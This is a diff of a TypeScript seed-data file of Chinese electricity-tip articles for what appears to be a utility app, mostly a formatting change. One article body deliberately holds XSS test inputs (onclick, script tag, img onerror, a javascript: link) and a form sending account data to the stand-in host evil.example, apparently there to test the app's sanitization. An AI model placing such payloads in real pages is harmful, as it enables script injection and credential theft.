@@ -23,9 +23,18 @@ export const knowledgeFileId = (n: number) => `6b6e6f776c656467${n.toString(16).
 export const BODY_PICTURE_ID = knowledgeFileId(0)
 
 const COLOURS: Record<ArticleCategory, [Rgb, Rgb]> = {
-  gsjs: [[216, 34, 43], [246, 140, 96]],
-  scdt: [[27, 88, 234], [47, 166, 255]],
-  ydts: [[18, 150, 110], [120, 210, 120]],
+  gsjs: [
+    [216, 34, 43],
+    [246, 140, 96],
+  ],
+  scdt: [
+    [27, 88, 234],
+    [47, 166, 255],
+  ],
+  ydts: [
+    [18, 150, 110],
+    [120, 210, 120],
+  ],
 }
 
 const COMPANY: SeedArticle[] = [
@@ -121,9 +130,30 @@ function marketArticles(now: number): SeedArticle[] {
 
 const TIPS: SeedArticle[] = [
   { category: 'ydts', title: '夏季空调节电小窍门', daysAgo: 15, readCount: 655, thumbnail: true, body: ['空调温度每调高1℃，可节电约7%至10%，夏季建议设定在26℃。', '定期清洗过滤网，可提高制冷效率。'] },
-  { category: 'ydts', title: '如何看懂电费账单', daysAgo: 45, readCount: 1024, thumbnail: true, body: ['电费账单由电度电费、基本电费、功率因数调整电费和政府性基金及附加组成。', '执行分时电价的用户，电度电费按尖、峰、平、谷各时段电量分别计算。'] },
-  { category: 'ydts', title: '功率因数考核与无功补偿', daysAgo: 80, readCount: 388, thumbnail: false, body: ['功率因数低于考核标准时将加收电费，高于标准可获得减收。', '合理配置无功补偿装置，是提高功率因数最直接的办法。'] },
-  { category: 'ydts', title: '错峰生产降低用电成本', daysAgo: 110, readCount: 412, thumbnail: true, body: ['把可调整的生产工序安排在谷段，能明显降低平均电价。', '可在“最新电费工具箱”中查看各月的尖峰平谷时段分布。'] },
+  {
+    category: 'ydts',
+    title: '如何看懂电费账单',
+    daysAgo: 45,
+    readCount: 1024,
+    thumbnail: true,
+    body: ['电费账单由电度电费、基本电费、功率因数调整电费和政府性基金及附加组成。', '执行分时电价的用户，电度电费按尖、峰、平、谷各时段电量分别计算。'],
+  },
+  {
+    category: 'ydts',
+    title: '功率因数考核与无功补偿',
+    daysAgo: 80,
+    readCount: 388,
+    thumbnail: false,
+    body: ['功率因数低于考核标准时将加收电费，高于标准可获得减收。', '合理配置无功补偿装置，是提高功率因数最直接的办法。'],
+  },
+  {
+    category: 'ydts',
+    title: '错峰生产降低用电成本',
+    daysAgo: 110,
+    readCount: 412,
+    thumbnail: true,
+    body: ['把可调整的生产工序安排在谷段，能明显降低平均电价。', '可在“最新电费工具箱”中查看各月的尖峰平谷时段分布。'],
+  },
   {
     category: 'ydts',
     title: '雷雨季节安全用电须知',
@@ -132,7 +162,7 @@ const TIPS: SeedArticle[] = [
     thumbnail: true,
     // Pasted from a word processor and a web page: the app must show its text and nothing of what it carries.
     body: [
-      '<p onclick="window.__hostile = \'click\'">雷雨天气请远离架空线路和变压器，不要在大树下避雨。</p><script>window.__hostile = \'script\'</script>',
+      "<p onclick=\"window.__hostile = 'click'\">雷雨天气请远离架空线路和变压器，不要在大树下避雨。</p><script>window.__hostile = 'script'</script>",
       '<p>发现电线断落，请保持8米以上距离并立即报修。<img src="/power/files/missing" onerror="window.__hostile = \'onerror\'"></p>',
       '<p><a href="javascript:window.__hostile = \'link\'">点击查看报修电话</a>：95598。</p>',
       '<form action="https://evil.example/collect"><input name="account" placeholder="请输入账号"><button>提交</button></form>',
